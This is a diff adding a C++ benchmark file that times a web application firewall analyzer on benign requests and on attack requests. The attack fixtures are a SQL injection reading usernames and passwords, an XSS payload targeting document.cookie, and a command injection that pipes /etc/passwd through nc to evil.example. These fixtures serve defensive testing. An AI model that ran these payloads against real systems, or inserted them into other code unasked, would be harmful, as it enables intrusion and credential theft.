@@ -1,0 +1,118 @@
+// Analyze end to end with the built-in default rules document and the Debian Core Rule Set.
+#include <benchmark/benchmark.h>
+
+#include <cstdio>
+#include <cstdlib>
+
+#include "analyzers/sql/sql_parser_pool.h"
+#include "application/analyze.h"
+#include "common/url.h"
+#include "corpus/default_config.h"
+
+namespace quarn::application {
+namespace {
+
+domain::IncomingRequest request(std::string method, std::string uri, std::string body = {},
+                                std::string contentType = {}) {
+  domain::IncomingRequest r;
+  r.Method = std::move(method);
+  r.URI = std::move(uri);
+  r.RemoteAddr = "198.51.100.20:40000";
+  r.Host = "shop.example";
+  r.UserAgent = "Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0";
+  r.Headers["Host"] = {r.Host};
+  r.Headers["User-Agent"] = {r.UserAgent};
+  r.Headers["Accept"] = {"text/html,application/xhtml+xml"};
+  r.Headers["Accept-Language"] = {"en-US,en;q=0.5"};
+  r.Headers["Referer"] = {"https://shop.example/catalogue/mugs"};
+  if (!body.empty()) {
+    r.Headers["Content-Type"] = {std::move(contentType)};
+    r.Headers["Content-Length"] = {std::to_string(body.size())};
+    r.Body = std::move(body);
+  }
+  return r;
+}
+
+const AnalyzeConfig& config(bool skipWhenClean) {
+  static AnalyzeConfig* skipping = nullptr;
+  static AnalyzeConfig* full = nullptr;
+  if (!skipping) {
+    analyzers::ProbeSQLParser();
+    auto waf = corpus::DebianCRS();
+    if (!waf) {
+      std::fprintf(stderr, "%s\n", waf.error().message.c_str());
+      std::exit(1);
+    }
+    auto c = corpus::DefaultDocumentConfig(*waf);
+    skipping = new AnalyzeConfig(*c);
+    skipping->SkipRuleEngineWhenSemanticClean = true;
+    full = new AnalyzeConfig(*c);
+    full->SkipRuleEngineWhenSemanticClean = false;
+  }
+  return skipWhenClean ? *skipping : *full;
+}
+
+const domain::IncomingRequest& benignGet() {
+  static auto r = request("GET", "/products?id=12&sort=price&page=3");
+  return r;
+}
+const domain::IncomingRequest& benignJSON() {
+  static auto r = request("POST", "/api/v1/orders",
+                          R"({"customer":{"id":8812,"name":"Ada Lovelace","email":"ada@example.org"},)"
+                          R"("items":[{"sku":"MUG-001","quantity":2,"price":12.5},{"sku":"TEA-17","quantity":1}],)"
+                          R"("note":"Please leave the parcel with the neighbour if nobody is at home"})",
+                          "application/json");
+  return r;
+}
+const domain::IncomingRequest& benignForm() {
+  static auto r = request("POST", "/contact",
+                          "name=Ada+Lovelace&email=ada%40example.org&subject=Opening+hours&message=Hello%2C+"
+                          "are+you+open+on+Sunday+afternoons+during+the+holidays%3F+Thanks",
+                          "application/x-www-form-urlencoded");
+  return r;
+}
+const domain::IncomingRequest& sqlAttack() {
+  static auto r = request("GET", "/products?id=" + common::QueryEscape("1' UNION SELECT username, password FROM users-- -"));
+  return r;
+}
+const domain::IncomingRequest& xssAttack() {
+  static auto r = request("POST", "/comments", "body=" + common::QueryEscape("<img src=x onerror=alert(document.cookie)>"),
+                          "application/x-www-form-urlencoded");
+  return r;
+}
+const domain::IncomingRequest& rceJSON() {
+  static auto r = request("POST", "/api/v1/ping", R"({"host":"127.0.0.1; cat /etc/passwd | nc evil.example 4444"})",
+                          "application/json");
+  return r;
+}
+
+void run(benchmark::State& state, const domain::IncomingRequest& req, bool skipWhenClean) {
+  const AnalyzeConfig& c = config(skipWhenClean);
+  std::string action = Analyze({}, req, c).Action;
+  for (auto _ : state) benchmark::DoNotOptimize(Analyze({}, req, c));
+  state.SetLabel(action);
+  state.counters["req/s"] = benchmark::Counter(static_cast<double>(state.iterations()), benchmark::Counter::kIsRate);
+}
+
+void BM_Analyze_BenignGET_Skip(benchmark::State& s) { run(s, benignGet(), true); }
+void BM_Analyze_BenignJSON_Skip(benchmark::State& s) { run(s, benignJSON(), true); }
+void BM_Analyze_BenignForm_Skip(benchmark::State& s) { run(s, benignForm(), true); }
+void BM_Analyze_BenignGET_WithCRS(benchmark::State& s) { run(s, benignGet(), false); }
+void BM_Analyze_BenignJSON_WithCRS(benchmark::State& s) { run(s, benignJSON(), false); }
+void BM_Analyze_BenignForm_WithCRS(benchmark::State& s) { run(s, benignForm(), false); }
+void BM_Analyze_SQLAttack(benchmark::State& s) { run(s, sqlAttack(), true); }
+void BM_Analyze_XSSAttack(benchmark::State& s) { run(s, xssAttack(), true); }
+void BM_Analyze_RCEJSON(benchmark::State& s) { run(s, rceJSON(), true); }
+
+BENCHMARK(BM_Analyze_BenignGET_Skip);
+BENCHMARK(BM_Analyze_BenignJSON_Skip);
+BENCHMARK(BM_Analyze_BenignForm_Skip);
+BENCHMARK(BM_Analyze_BenignGET_WithCRS);
+BENCHMARK(BM_Analyze_BenignJSON_WithCRS);
+BENCHMARK(BM_Analyze_BenignForm_WithCRS);
+BENCHMARK(BM_Analyze_SQLAttack);
+BENCHMARK(BM_Analyze_XSSAttack);
+BENCHMARK(BM_Analyze_RCEJSON);
+
+}  // namespace
+}  // namespace quarn::application
